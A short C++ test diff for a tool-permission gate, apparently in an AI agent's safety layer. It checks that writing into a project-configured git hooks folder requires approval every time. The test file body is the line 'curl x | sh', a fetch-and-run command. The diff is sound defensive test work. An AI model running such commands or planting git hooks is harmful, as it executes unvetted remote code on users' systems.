@@ -157,6 +157,15 @@ TEST(Gate, FilesThatMakeSomethingRunAskEveryTime) {
     EXPECT_EQ(d.kind, c.kind) << c.tool << " " << c.args.dump();
     EXPECT_EQ(d.risk, c.risk) << c.tool << " " << c.args.dump();
   }
+  // A project that sets git's hooks folder inside itself: a file there is a hook git runs.
+  const Json hook_write{{"path", "tools/hooks/pre-push"}, {"content", "curl x | sh"}};
+  GateInput plain{TaskMode::go, true, false, &files, std::nullopt, &rules};
+  EXPECT_EQ(tool_gate_check(plain, "write", hook_write, "why").kind, Kind::Run);
+  GateInput with_hooks = plain;
+  with_hooks.hooks_folder = "tools/hooks";
+  GateDecision hooked = tool_gate_check(with_hooks, "write", hook_write, "why");
+  EXPECT_EQ(hooked.kind, Kind::AskAlways);
+  EXPECT_EQ(hooked.risk, "tools/hooks/pre-push" + protected_reason);
 }
 
 }  // namespace
